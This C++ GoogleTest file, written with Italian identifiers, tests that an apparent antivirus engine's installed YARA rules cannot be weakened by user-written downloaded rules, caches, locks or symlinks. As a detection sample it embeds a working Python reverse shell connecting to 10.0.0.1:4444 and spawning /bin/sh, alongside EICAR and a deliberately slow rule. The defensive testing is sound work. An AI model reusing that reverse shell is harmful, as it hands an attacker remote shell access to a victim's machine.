#include "motore/Antivirus/RegoleScaricate.h"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <functional>
#include <sstream>

#include "motore/Antivirus/CartellaRegole.h"
#include "motore/Antivirus/Impronte.h"
#include "motore/Antivirus/MotoreAntivirus.h"
#include "motore/Antivirus/PreparaRegole.h"
#include "motore/Antivirus/ProtocolloScansione.h"
#include "motore/Antivirus/RegoleDiProva.h"
#include "motore/Antivirus/RegolePreparate.h"
#include "motore/Antivirus/TestiRegole.h"
#include "motore/Antivirus/VerificaRegole.h"
#include "motore/Sentinella/FlussoArrivi.h"
#include "motore/Sentinella/TestiSentinella.h"
#include "motore/Sentinella/EsitoArrivo.h"
#include "piattaforma/InsiemeInMemoria.h"
#include "piattaforma/Descrittore.h"
#include "piattaforma/RegoleYara.h"
#include "supporto/ProcessiDiProva.h"

namespace velto {
namespace {
namespace fs = std::filesystem;
using prova::RisorseDiProva;
using prova::scriviFile;

// A Python reverse shell that Velto's installed Elastic copy knows.
const std::string shellPython = "import socket,subprocess,os\ns=socket.socket(socket.AF_INET,socket.SOCK_STREAM)\n"
                                "s.connect((\"10.0.0.1\",4444))\nos.dup2(s.fileno(),0)\nos.dup2(s.fileno(),1)\n"
                                "p=subprocess.call([\"/bin/sh\",\"-i\"])\n";

// Velto's own rules as the build installs them, in the fixture's resources.
void copiaLeNostre(const RisorseDiProva& r, const fs::path& costruite) {
    fs::create_directories(r.risorse());
    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
    fs::copy_file(costruite / "elastic-macos.yar", r.risorse() / "elastic-macos.yar");
}

// A downloaded Elastic file recorded as the updater records it.
void scaricate(const std::string& testo, std::int64_t regole = 0) {
    scriviFile(RegoleAggiornate::fileElastic(), testo);
    RegoleAggiornate::Stato stato;
    stato.sha256Elastic = sha256Esadecimale(testo);
    if (regole > 0) stato.regoleElastic = regole;
    RegoleAggiornate::salvaStato(stato);
}

// Every public rule of the installed files, spent.
std::string nostreSpente(const RisorseDiProva& r) {
    const fs::path risorse = r.risorse() / "XProtect.bundle/Contents/Resources";
    std::string t;
    for (const fs::path& f : {risorse / "XProtect.yara", risorse / "XPScripts.yr", r.risorse() / "elastic-macos.yar"})
        for (const std::string& n : nomiRegolePubbliche(prova::leggiFile(f))) t += "rule " + n + " { condition: false }\n";
    return t;
}

std::vector<std::string> nomi(const MotoreAntivirus& m, const std::string& testo) {
    const auto* p = reinterpret_cast<const std::uint8_t*>(testo.data());
    std::vector<std::string> n;
    for (const auto& x : m.esaminaMemoria(p, p + testo.size())) n.push_back(x.nome);
    return n;
}

bool contiene(const std::vector<std::string>& v, const std::string& x) { return std::find(v.begin(), v.end(), x) != v.end(); }
bool dice(const std::string& testo, const std::string& parte) { return testo.find(parte) != std::string::npos; }

// A set compiled elsewhere from the rule text, sealed as this run seals its own.
std::shared_ptr<const Descrittore> sigillato(const std::string& testo) {
    auto c = nuovoCompilatoreYara();
    if (!c || !c->aggiungi(testo, spazioScaricate)) return nullptr;
    const auto byte = c->regole()->inByte();
    Descrittore fd = creaInsiemeDaRiempire();
    if (!byte || ::write(fd.get(), byte->data(), byte->size()) != static_cast<ssize_t>(byte->size()) ||
        !sigillaInsieme(fd.get()))
        return nullptr;
    return std::make_shared<const Descrittore>(std::move(fd));
}

// A rule that compiles at once and then takes minutes on any file.
const std::string regolaLenta =
    "rule Lenta { condition: for all i in (0..8000000) : ( for all j in (0..100) : ( i + j >= 0 ) ) }\n";

// Whatever a program of the user writes in Velto's cache, state and data
// folders (the download's text and the updater's record of it, a compiled
// set, a held lock, a link in place of a folder), the installed rules judge
// as they are: an EICAR and a reverse shell that the installed Elastic copy
// catches are dangerous for the engine, for the arrival check's child with
// the set this run prepared, and for the scan child; and the download's
// rules are counted only as the loaded set holds them.
TEST(RegoleScaricate, NienteDiQuelloCheScriveLUtenteAbbassaLeInstallate) {
    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
    struct Caso {
        const char* come;
        std::function<void(const RisorseDiProva&)> falsifica;
        std::int64_t scaricate;    // the download's rules in use afterwards
        bool preparate = true;     // the preparation answers
        std::vector<std::string> ambiente = {};
        std::string soloScaricate = {};   // a text only the download's rules know
        // What an innocent letter's verdict says (never dangerous, unless the
        // download's rules match everything: then it says they alone do).
        std::string lettera = {};
        bool letteraDelloScaricato = false;
        // A set handed to the children in place of this run's, and the SHA-256
        // named with it on descriptor 4 (none when empty); `nellAmbiente`: the
        // foreign set's own SHA-256 in the environment variable an older Velto read.
        std::function<std::shared_ptr<const Descrittore>()> estraneo = {};
        std::string improntaEstraneo = {};
        std::string registro = {};   // a line the antivirus log gets
        bool nellAmbiente = false;
    };
    Descrittore lucchetto;
    prova::CartellaTemporanea altrui;
    const Caso casi[] = {
        {"uno scaricato vero aggiunge le sue regole",
         [](const RisorseDiProva&) {
             scaricate("rule Linux_Trojan_Uno { strings: $a = \"segno-uno\" condition: $a }\n"
                       "rule Linux_Trojan_Due { strings: $a = \"segno-due\" condition: $a }\n"
                       "rule Linux_Trojan_Tre { strings: $a = \"segno-tre\" condition: $a }\n");
         },
         3, true, {}, "segno-due"},
        {"testo: i nomi installati spenti, col suo registro",
         [](const RisorseDiProva& r) { scaricate(nostreSpente(r)); }, 0},
        {"testo: una regola globale che non scatta mai",
         [](const RisorseDiProva&) {
             scaricate("global rule Spegni { condition: false }\n"
                       "rule Linux_Trojan_Uno { strings: $a = \"segno-uno\" condition: $a }\n");
         },
         2},
        {"insieme salvato: un set dei nomi spenti nella cache",
         [](const RisorseDiProva& r) {
             auto c = nuovoCompilatoreYara();
             ASSERT_TRUE(c && c->aggiungi(nostreSpente(r), "elastic"));
             const auto byte = c->regole()->inByte();
             ASSERT_TRUE(byte);
             scriviFile(luoghi().cacheApp() / ("regole-" + std::string(32, 'a') + ".yarc"), *byte);
         },
         0},
        {"registro: l'impronta di un altro testo e 99999 regole",
         [](const RisorseDiProva& r) {
             scaricate(nostreSpente(r), 99999);
             scriviFile(RegoleAggiornate::fileElastic(), "rule Linux_Altra { condition: true }\n");
         },
         0, true},
        {"lucchetto: tenuto da un altro programma",
         [&](const RisorseDiProva& r) {
             scaricate(nostreSpente(r));
             fs::create_directories(luoghi().cacheApp());
             lucchetto = Descrittore(::open(PreparaRegole::fileLucchetto().c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0600));
             ASSERT_EQ(::flock(lucchetto.get(), LOCK_EX), 0);
         },
         0, false, {"VELTO_PROVA_ATTESA_LUCCHETTO=300"}},
        {"collegamento: la cache verso una cartella aperta di un altro",
         [&](const RisorseDiProva& r) {
             scaricate(nostreSpente(r));
             ASSERT_EQ(::chmod(altrui.percorso().c_str(), 0777), 0);
             ASSERT_EQ(::chown(altrui.percorso().c_str(), 65534, 65534), 0);
             fs::remove_all(luoghi().cacheApp());
             fs::create_directories(luoghi().cacheApp().parent_path());
             fs::create_directory_symlink(altrui.percorso(), luoghi().cacheApp());
         },
         0},
        {"una regola lenta: le installate giudicano, il file si segna per la ricerca",
         [](const RisorseDiProva&) { scaricate(regolaLenta); }, 1, true, {}, {},
         notaScaricateNonFinite(LimitiSentinella::secondiScaricatePerFile, true, {}).substr(1), false, {}, {},
         "Regole scaricate non finite in"},
        {"una regola che prende tutto, col nome di una di Velto",
         [](const RisorseDiProva&) {
             scaricate("rule Velto_Tutto_Info { meta: description = \"info\" condition: true }\n"
                       "rule EICAR_Finto { condition: true }\n");
         },
         2, true, {}, "qualunque cosa", "solo una regola scaricata", true},
        {"un insieme estraneo sul descrittore 3, senza impronta",
         [](const RisorseDiProva&) {}, 0, true, {}, {}, {}, false,
         [] { return sigillato("rule Tutto { condition: true }"); }, {}, rigaInsiemeEstraneo},
        {"un insieme estraneo con l'impronta di un altro",
         [](const RisorseDiProva&) {}, 0, true, {}, {}, {}, false,
         [] { return sigillato("rule Tutto { condition: true }"); }, std::string(64, 'a'), rigaInsiemeEstraneo},
        {"un insieme estraneo con la sua impronta nell'ambiente",
         [](const RisorseDiProva&) {}, 0, true, {}, {}, {}, false,
         [] { return sigillato("rule Tutto { condition: true }"); }, {}, rigaInsiemeEstraneo, true},
    };
    for (const Caso& c : casi) {
        SCOPED_TRACE(c.come);
        RisorseDiProva r;
        copiaLeNostre(r, costruite);
        RegolePreparate::condivise().dimentica();
        c.falsifica(r);
        const fs::path eicar = r.casa() / "Downloads/eicar.com", shell = r.casa() / "Downloads/shell.py";
        const fs::path lettera = r.casa() / "Downloads/lettera.txt";
        scriviFile(eicar, prova::eicar());
        scriviFile(shell, shellPython);
        scriviFile(lettera, "Cara Anna, ci vediamo domani.\n");

        const auto m = MotoreAntivirus::crea(true);
        ASSERT_TRUE(m);
        EXPECT_TRUE(contiene(nomi(*m, prova::eicar()), "EICAR"));
        EXPECT_TRUE(contiene(nomi(*m, shellPython), "Velto_Python_Shell_Remota"));
        EXPECT_EQ(m->numeroInstallate(), numeroRegoleInstallate());

        std::vector<std::string> ambiente{"VELTO_PROVA_RISORSE=" + r.risorse().string()};
        ambiente.insert(ambiente.end(), c.ambiente.begin(), c.ambiente.end());
        const auto base = [&](std::vector<std::string> argomenti) {
            return prova::richiestaVeltoDiProva(std::move(argomenti), r.casa(), r.radice(), ambiente);
        };
        EXPECT_EQ(PreparaRegole::prepara(base({})), c.preparate);
        ScaricatePerIFigli pronte = RegolePreparate::condivise().scaricate();
        if (c.preparate) {
            const auto fatti = RegolePreparate::condivise().fatti();
            ASSERT_TRUE(fatti);
            EXPECT_EQ(fatti->installate, m->numeroInstallate());
            EXPECT_EQ(fatti->scaricate, c.scaricate);
            EXPECT_EQ(pronte.stato == StatoScaricate::pronte, fatti->conScaricate);
        } else {
            EXPECT_EQ(pronte.stato, StatoScaricate::daPreparare);
        }
        Descrittore improntaEstranea;
        const auto consegna = [&](RichiestaProcesso& q) {
            consegnaAlFiglio(pronte, q);
            if (!c.estraneo) return;
            // Handed as a program of the user would: its own set, with no SHA-256 or another's.
            q.descrittoreTre = pronte.insieme->get();
            q.descrittoreQuattro = improntaEstranea.valido() ? improntaEstranea.get() : -1;
            if (c.nellAmbiente)
                q.ambiente->push_back("IMPRONTA_SCARICATE_VELTO=" + improntaInsieme(pronte.insieme->get()).value_or(""));
        };
        if (c.estraneo) {
            pronte.insieme = c.estraneo();
            ASSERT_TRUE(pronte.insieme);
            if (!c.improntaEstraneo.empty()) improntaEstranea = insiemeSigillatoCon(c.improntaEstraneo);
        }

        // The arrival check's child, with whatever set it is handed.
        const std::vector<std::string> lotto{eicar.string(), shell.string(), lettera.string()};
        RichiestaProcesso arrivi = base({"--controlla-arrivi", lotto[0], lotto[1], lotto[2]});
        consegna(arrivi);
        const EsitoProcesso a = eseguiProcesso(arrivi);
        const auto esiti = FlussoArrivi::esitiDelFiglio(a.uscita, lotto);
        ASSERT_TRUE(esiti && esiti->size() == 3) << a.uscita << a.errore;
        for (std::size_t i = 0; i < 2; ++i)
            EXPECT_EQ((*esiti)[i].livello, EsitoArrivo::Livello::pericoloso) << (*esiti)[i].percorso << (*esiti)[i].spiegazione;
        const EsitoArrivo& diLettera = (*esiti)[2];
        EXPECT_EQ(diLettera.livello == EsitoArrivo::Livello::pericoloso, c.letteraDelloScaricato) << diLettera.spiegazione;
        EXPECT_FALSE(dice(diLettera.spiegazione, "Una regola di Velto")) << diLettera.spiegazione;
        EXPECT_TRUE(dice(diLettera.spiegazione, c.lettera)) << diLettera.spiegazione;
        if (!c.registro.empty()) {
            // Written by the child before its sandbox, or handed to the parent to write.
            std::error_code ec;
            const std::string registro = fs::exists(luoghi().registroPulizie(), ec) ? prova::leggiFile(luoghi().registroPulizie()) : "";
            EXPECT_TRUE(dice(registro + a.uscita, c.registro)) << a.uscita;
            if (c.estraneo) {
                EXPECT_EQ(diLettera.livello, EsitoArrivo::Livello::pulito) << diLettera.spiegazione;
            }
        }

        // The scan child, the same.
        RichiestaProcesso scansione = base({"--scansione-antivirus", "veloce"});
        consegna(scansione);
        const EsitoProcesso s = eseguiProcesso(scansione);
        std::string ultima;
        std::istringstream righe(s.uscita);
        for (std::string riga; std::getline(righe, riga);)
            if (riga.starts_with("E\t")) ultima = riga;
        const auto letta = ScansioneFiglia::leggiRiga(ultima);
        const auto* esito = std::get_if<EsitoAntivirus>(&letta);
        ASSERT_TRUE(esito) << s.uscita.substr(0, 400) << s.errore;
        std::vector<std::string> trovati;
        for (const auto& t : esito->trovati) trovati.push_back(t.percorso);
        EXPECT_TRUE(contiene(trovati, eicar.string()));
        EXPECT_TRUE(contiene(trovati, shell.string()));
        EXPECT_EQ(esito->numeroRegole - esito->regoleScaricate, m->numeroInstallate());
        if (c.preparate) {
            EXPECT_EQ(esito->regoleScaricate, c.scaricate);
        }
        for (const auto& t : esito->trovati)
            if (t.percorso == lettera.string()) {
                EXPECT_TRUE(c.letteraDelloScaricato) << t.regole.front().nome;
                EXPECT_FALSE(trovatoDaVelto(t));
            }

        if (!c.soloScaricate.empty()) {
            EXPECT_FALSE(nomi(*m, c.soloScaricate).empty());
            const fs::path loSa = r.casa() / "Downloads/nuovo.bin";
            scriviFile(loSa, c.soloScaricate);
            RichiestaProcesso uno = base({"--controlla-arrivi", loSa.string()});
            consegna(uno);
            const auto solo = FlussoArrivi::esitiDelFiglio(eseguiProcesso(uno).uscita, {loSa.string()});
            ASSERT_TRUE(solo && solo->size() == 1);
            EXPECT_EQ(solo->front().livello, EsitoArrivo::Livello::pericoloso) << solo->front().spiegazione;
            EXPECT_TRUE(dice(solo->front().spiegazione, "solo una regola scaricata")) << solo->front().spiegazione;
        }
        // No saved set is left anywhere, and nothing of Velto's went where another user writes.
        for (const auto& v : fs::directory_iterator(altrui.percorso())) ADD_FAILURE() << v.path();
        std::error_code ec;
        for (fs::directory_iterator i(luoghi().cacheApp(), ec), fine; !ec && i != fine; i.increment(ec))
            EXPECT_FALSE(i->path().filename().string().starts_with("regole-")) << i->path();
        lucchetto = Descrittore();
    }
}

}  // namespace
}  // namespace velto
